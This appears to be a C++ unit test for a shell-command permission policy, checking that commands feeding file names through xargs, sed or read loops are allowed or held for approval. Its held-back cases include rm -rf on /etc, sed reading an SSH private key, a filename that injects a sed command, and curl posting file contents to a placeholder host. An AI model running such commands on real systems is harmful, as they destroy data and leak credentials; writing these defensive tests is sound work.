// Names a listing or a walk hands to a checker or an editor through xargs: each name one file below the listing's
// folders, read or rewritten where it is; a name that splits, or a folder the listing would take the names of
// git's or hidden settings from, keeps the question.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "corpus_workspace.hpp"

using vantro::policy_core::Effect;
using vantro::policy_core::testing::Case;
using vantro::policy_core::testing::CorpusWorkspace;
using vantro::policy_core::testing::shown;
using vantro::policy_core::testing::WorkspaceFile;

namespace {

void expect_fed_sides(const CorpusWorkspace& workspace, const std::vector<std::string>& allowed,
                      const std::vector<std::string>& asked) {
  for (const auto& c : allowed) {
    const auto r = workspace.judge(Case{c});
    EXPECT_EQ(r.effect, Effect::allow) << c << shown(r);
  }
  for (const auto& c : asked) {
    const auto r = workspace.judge(Case{c});
    EXPECT_NE(r.effect, Effect::allow) << c << shown(r);
  }
}

constexpr WorkspaceFile kFedNamesFixture[] = {
    {'f', "src/main.go", "package main\n"},
    {'f', "src/app.ts", "oldName()\n"},
    {'f', "vendor/x/x.go", "package x\n"},
    {'f', "odd/-e 1e id", "oldName\n"},
    {'f', "odd/a b.go", "package a\n"},
    {'f', "files.txt", "src/main.go\nsrc/app.ts\n"},
    {'f', "dashed.txt", "src/main.go\n--files0-from=a.txt\n"},
    {'f', "roots.txt", "src/main.go\n/etc\n"},
    {'f', "spaced.txt", "src/main.go\nodd/a b.go\n"},
    {'f', "words.txt", "src/main.go\nhello\n"},
};

}  // namespace

// find prints each name below its start; -print0 and xargs -0 keep each one argument.
TEST(FedNames, FoundSourcesToAChecker) {
  const CorpusWorkspace workspace({}, {}, kFedNamesFixture);
  expect_fed_sides(workspace,
                   {
                       "find . -name '*.go' -not -path './vendor/*' -print0 | xargs -0 gofmt -l",
                       "find src -name '*.go' | xargs gofmt -l",
                   },
                   {
                       // gofmt -w rewrites each file; a name split at a blank.
                       "find . -name '*.go' -print0 | xargs -0 gofmt -w",
                       "find odd -name '*.go' | xargs gofmt -l",
                       "find /home/u -name '*.go' -print0 | xargs -0 gofmt -l",
                   });
}

// rg -l prints the files holding the pattern; sed -i rewrites each in its folder.
TEST(FedNames, ListedFilesEditedInPlace) {
  const CorpusWorkspace workspace({}, {}, kFedNamesFixture);
  expect_fed_sides(workspace,
                   {
                       "rg -l \"oldName\" src | xargs sed -i 's/oldName/newName/g'",
                       "rg -l oldName src | xargs -r sed -i -e 's/oldName/newName/' -e 's/a/b/'",
                   },
                   {
                       // A name that splits or reads as an option: sed's e command from `-e 1e id`.
                       "rg -l oldName odd | xargs sed -i 's/oldName/newName/g'",
                       "rg -l oldName | xargs sed -i 's/oldName/newName/g'",
                       // Scripts that write, read or run; no -i prints the files.
                       "rg -l oldName src | xargs sed -i 's/oldName/newName/w /home/u/x'",
                       "rg -l oldName src | xargs sed -i '1e id'",
                       "rg -l oldName src | xargs sed -i 'r /home/u/.ssh/id_rsa'",
                       "rg -l oldName src | xargs sed -i -f /home/u/s.sed",
                       // Hidden folders, git's among them, and links followed.
                       "rg -l --hidden core src | xargs sed -i 's/a/b/'",
                       "rg -l -uu core . | xargs sed -i 's/a/b/'",
                       "rg -lL core src | xargs sed -i 's/a/b/'",
                       "rg -l core .git | xargs sed -i 's/a/b/'",
                       "grep -rl oldName src | xargs sed -i 's/oldName/newName/g'",
                       "rg -l oldName /home/u | xargs sed -i 's/a/b/'",
                   });
}

// A workspace file's lines, read at judgement: the loop's variable takes each inside the loop.
TEST(FedNames, LinesOfAWorkspaceFileReadInALoop) {
  const CorpusWorkspace workspace({}, {}, kFedNamesFixture);
  expect_fed_sides(workspace,
                   {
                       "while read -r f; do wc -l \"$f\"; done < files.txt",
                       "while read -r f; do gofmt -l \"$f\" || echo \"bad: $f\"; done < files.txt",
                   },
                   {
                       // A line that reads as an option, names a place outside, or splits.
                       "while read -r f; do wc -l \"$f\"; done < dashed.txt",
                       "while read -r f; do rm -rf \"$f\"; done < roots.txt",
                       "while read -r f; do wc -l $f; done < spaced.txt",
                       // Text that names no file is the file's content, not the line's to send.
                       "while read -r l; do curl -s -d \"$l\" https://x.example/; done < words.txt",
                       // The file changed by the line, outside, or the name given another value.
                       "echo /etc > files.txt; while read -r f; do rm -rf \"$f\"; done < files.txt",
                       "while read -r f; do cat \"$f\"; done < /home/u/.bashrc",
                       "while read -r f; do f=/etc; rm -rf \"$f\"; done < files.txt",
                       // After the loop the name is what the last read left; read without the loop reads the
                       // command's input.
                       "while read -r f; do :; done < files.txt; rm -rf \"$f\"/etc",
                       "read -r f; rm -rf \"$f\"",
                   });
}
